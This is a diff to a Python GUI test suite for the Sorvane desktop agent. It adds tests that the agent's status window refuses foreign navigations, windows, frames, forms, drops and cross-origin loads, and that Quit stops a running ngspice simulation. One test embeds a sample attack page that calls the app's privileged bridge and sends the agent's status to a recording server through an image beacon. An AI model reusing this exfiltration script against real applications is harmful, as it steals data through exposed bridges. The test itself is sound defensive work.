@@ -4,19 +4,26 @@
 usage: gui_test.py <sorvane-agent> <scenario>
 """
 
+import asyncio
+import http.server
 import json
 import os
 import re
 import socket
 import sys
+import tempfile
+import threading
 import time
 import unittest
 
+import websockets
+
 sys.path.insert(0, os.path.join(os.path.dirname(os.path.abspath(__file__)), "..", "support"))
 import agent_gui  # noqa: E402
-from agent_gui import Session, wait_for, ws_ping  # noqa: E402
+from agent_gui import Session, wait_for, ws_connection, ws_ping  # noqa: E402
 
 AGENT = None
+DRAG_SOURCE = os.environ.get("SORVANE_DRAG_SOURCE")
 STARTED = "Sorvane Agent started on port 9347"
 PROGRAM_LINE = re.compile(r"^\S+ (error|warn|warning|info|debug|trace) (sorvane_agent\S*): (.*)$", re.M)
 
@@ -148,6 +155,144 @@ class CloseKeepsServing(unittest.TestCase):
             self.assertEqual(s.agent.wait(30), 0)
 
 
+class WebServer:
+    """An HTTP server on the loopback that records every request and answers
+    each with the same page."""
+
+    def __init__(self):
+        self.requests = []
+        self.page = "<!DOCTYPE html>\n"
+        outer = self
+
+        class Handler(http.server.BaseHTTPRequestHandler):
+            def do_GET(self):
+                outer.requests.append(self.path)
+                body = outer.page.encode()
+                self.send_response(200)
+                self.send_header("Content-Type", "text/html")
+                self.send_header("Content-Length", str(len(body)))
+                self.end_headers()
+                self.wfile.write(body)
+
+            def log_message(self, *args):
+                pass
+
+        self.server = http.server.ThreadingHTTPServer(("127.0.0.1", 0), Handler)
+        self.url = f"http://127.0.0.1:{self.server.server_address[1]}/"
+        threading.Thread(target=self.server.serve_forever, daemon=True).start()
+
+    def __enter__(self):
+        return self
+
+    def __exit__(self, *exc):
+        self.server.shutdown()
+        self.server.server_close()
+
+
+# What a page of another origin would do in the status window: read the
+# agent's status through the bridge and send it home.
+ATTACK_PAGE = """<!DOCTYPE html><title>elsewhere</title><script>
+const home = (what) => { new Image().src = "%sreport?" + encodeURIComponent(what); };
+home("loaded with a bridge object: " + typeof window.__SORVANE__);
+if (window.__SORVANE__) window.__SORVANE__.invoke("get_agent_status").then((r) => home(JSON.stringify(r)));
+</script>"""
+
+
+class OnlyItsOwnPage(unittest.TestCase):
+    def test_navigations_drops_new_windows_and_outside_loads_leave_the_status_page(self):
+        with Session(AGENT) as s, WebServer() as web:
+            # The same page from the web and as a file.
+            web.page = ATTACK_PAGE % web.url
+            web_page = web.url + "elsewhere.html"
+            file_page = "file://" + os.path.join(s.tmp.name, "elsewhere.html")
+            with open(os.path.join(s.tmp.name, "elsewhere.html"), "w") as f:
+                f.write(web.page)
+            s.start_display()
+            s.start_agent(log="info")
+            s.wait_for_page()
+            window = wait_for(s.main_windows, what="the status window")[0]
+            status_page = s.evaluate("location.href")
+            self.assertEqual(status_page, "sorvane://localhost/index.html")
+            s.evaluate("window.__same_document = true")
+
+            def assert_kept(attempt):
+                time.sleep(2)
+                faults = []
+                if web.requests:
+                    faults.append(f"another address was asked for {web.requests}")
+                if s.page_urls() != [status_page]:
+                    faults.append(f"the window shows {s.page_urls()}")
+                elif s.evaluate("window.__same_document") is not True:
+                    faults.append("the status page was loaded anew")
+                if faults:  # bring the status page back, so the next attempt is judged on its own
+                    for page in s.pages():
+                        s.devtools("Page.navigate", page=page, url=status_page)
+                    s.wait_for_page()
+                    s.evaluate("window.__same_document = true")
+                    web.requests.clear()
+                self.assertEqual(faults, [], attempt)
+
+            attempts = [
+                ("a script or link sends the page to a web address", "script", f"location.href = {web_page!r}"),
+                ("a script or link sends the page to a file", "script", f"location.href = {file_page!r}"),
+                ("a typed web address", "navigate", web_page),
+                ("a typed file address", "navigate", file_page),
+                ("a new window", "script", f"String(window.open({web_page!r}))"),
+                ("a frame", "script", f"document.body.appendChild(Object.assign(document.createElement('iframe'), "
+                                      f"{{src: {web_page!r}}})) && true"),
+                ("a form", "script", f"(() => {{ const f = document.createElement('form'); f.action = {web_page!r}; "
+                                     "document.body.appendChild(f); f.submit(); return true; })()"),
+                ("a dropped web address", "drop", web_page),
+                ("a dropped file", "drop", file_page),
+            ]
+            for attempt, how, what in attempts:
+                with self.subTest(attempt):
+                    if how == "script":
+                        s.evaluate(what)
+                    elif how == "navigate":
+                        s.devtools("Page.navigate", url=what)
+                    else:
+                        self.assertEqual(s.drag_and_drop(DRAG_SOURCE, what, window), "dropped: none",
+                                         "the window refuses the drop")
+                    assert_kept(attempt)
+
+            # Nothing from elsewhere loads into the page, while its own inline
+            # script and style work.
+            refused = s.evaluate("""new Promise((resolve) => {
+              const seen = new Set();
+              document.addEventListener("securitypolicyviolation", (e) => seen.add(e.effectiveDirective));
+              const base = %r;
+              document.body.appendChild(Object.assign(new Image(), {src: base + "image.png"}));
+              document.head.appendChild(Object.assign(document.createElement("script"), {src: base + "a.js"}));
+              document.head.appendChild(Object.assign(document.createElement("link"),
+                                                      {rel: "stylesheet", href: base + "a.css"}));
+              fetch(base + "data").catch(() => {});
+              setTimeout(() => resolve([...seen].sort()), 1500);
+            })""" % web.url)
+            self.assertEqual(refused, ["connect-src", "img-src", "script-src-elem", "style-src-elem"])
+            assert_kept("loads from elsewhere")
+            self.assertEqual(s.evaluate("getComputedStyle(document.body).backgroundColor"), "rgb(26, 26, 26)")
+
+            # The page still updates and its links still reach the default browser.
+            with ws_connection():
+                wait_for(lambda: s.evaluate("document.getElementById('connections').textContent") == "1",
+                         what="the page to count the client")
+            s.evaluate("document.querySelector('#ngspice-install-row a').click(), true")
+            wait_for(lambda: os.path.exists(s.browser_log), what="the default browser to be asked")
+            self.assertEqual(open(s.browser_log).read().split(), ["https://ngspice.sourceforge.io/download.html"])
+            assert_kept("a download link")
+
+            # The context menu offers only to reload the status page.
+            s.click_center(window, 3)
+            menu = wait_for(s.popups, what="the page's context menu")[0]
+            self.assertLess(menu["h"], 35, "one item")
+            s.click_center(menu)
+            wait_for(lambda: s.page_urls() == [status_page] and s.evaluate("window.__same_document") is None and
+                     s.evaluate("document.getElementById('ngspice-badge').textContent") != "Checking...",
+                     what="the status page to load again")
+            self.assertEqual(web.requests, [])
+
+
 class PortTakenAndQuietLog(unittest.TestCase):
     def test_taken_port_is_logged_and_without_a_filter_only_errors_are_written(self):
         holder = socket.socket()
@@ -172,11 +317,85 @@ class PortTakenAndQuietLog(unittest.TestCase):
             holder.close()
 
 
+# Many tiny steps: runs for minutes unless stopped.
+SLOW = "slow\nV1 in 0 SIN(0 1 1k)\nR1 in out 1k\nC1 out 0 1u\n.save v(out)\n.tran 1n 100 0 1n\n.end\n"
+
+
+def children_named(parent, name):
+    """Process ids of the running (not yet ended) children of `parent` called `name`."""
+    found = []
+    for entry in os.listdir("/proc"):
+        if not entry.isdigit():
+            continue
+        try:
+            with open(f"/proc/{entry}/stat") as f:
+                stat = f.read()
+        except OSError:
+            continue
+        comm = stat[stat.index("(") + 1:stat.rindex(")")]
+        fields = stat[stat.rindex(")") + 2:].split()
+        if comm == name and int(fields[1]) == parent and fields[0] != "Z":
+            found.append(int(entry))
+    return found
+
+
+def running(pid):
+    try:
+        with open(f"/proc/{pid}/stat") as f:
+            stat = f.read()
+    except OSError:
+        return False
+    return stat[stat.rindex(")") + 2:].split()[0] != "Z"
+
+
+class QuitDuringRun(unittest.TestCase):
+    def test_quit_ends_the_simulator_and_removes_its_folder(self):
+        with tempfile.TemporaryDirectory(prefix="sorvane-gui-tmp-") as tmp:
+            os.environ["TMPDIR"] = tmp
+            with Session(AGENT) as s:
+                s.start_display()
+                s.start_agent(log="info")
+                wait_for(lambda: "ngspice detected at: " in s.stderr(), what="ngspice to be detected")
+                wait_for(lambda: len(s.tray_icons()) == 2, what="two tray icons")
+
+                replies = []
+
+                async def simulate():
+                    async with websockets.connect("ws://127.0.0.1:9347", origin="http://localhost:3000") as ws:
+                        await ws.send(json.dumps({"id": "h", "type": "handshake", "origin": "http://localhost:3000",
+                                                  "version": "1.0", "timestamp": 1}))
+                        replies.append(json.loads(await ws.recv()))
+                        await ws.send(json.dumps({"id": "slow", "type": "simulate", "netlist": SLOW,
+                                                  "simulator": "ngspice", "timestamp": 1}))
+                        async for message in ws:
+                            replies.append(json.loads(message))
+
+                client = threading.Thread(target=lambda: asyncio.run(simulate()), daemon=True)
+                client.start()
+                ngspice = wait_for(lambda: children_named(s.agent.pid, "ngspice"), what="the simulator to run")
+                folders = wait_for(lambda: [f for f in os.listdir(tmp) if f.startswith("sorvane-ngspice-")],
+                                   what="the run folder")
+                self.assertEqual(len(ngspice), 1)
+                self.assertEqual(len(folders), 1)
+                self.addCleanup(lambda: running(ngspice[0]) and os.kill(ngspice[0], 9))
+                time.sleep(1)
+                self.assertTrue(running(ngspice[0]), "the run goes on until Quit")
+
+                _, menu = s.open_program_menu()
+                clicked = time.monotonic()
+                s.click(*s.menu_item_point(menu, 1))
+                self.assertEqual(s.agent.wait(30), 0)
+                self.assertLess(time.monotonic() - clicked, 5, "Quit waits only briefly for the run")
+                self.assertFalse(running(ngspice[0]), "the simulator outlived the agent")
+                self.assertFalse(os.path.exists(os.path.join(tmp, folders[0])), "the run folder outlived the agent")
+                client.join(10)
+            del os.environ["TMPDIR"]
+
+
 if __name__ == "__main__":
     AGENT = os.path.abspath(sys.argv[1])
     scenario = sys.argv[2]
-    if not agent_gui.isolate_network():
-        print("note: no network namespace; port 9347 of this machine is used")
+    agent_gui.own_agent_port()
     suite = unittest.defaultTestLoader.loadTestsFromName(scenario, sys.modules[__name__])
     result = unittest.TextTestRunner(verbosity=2).run(suite)
     sys.exit(0 if result.wasSuccessful() else 1)
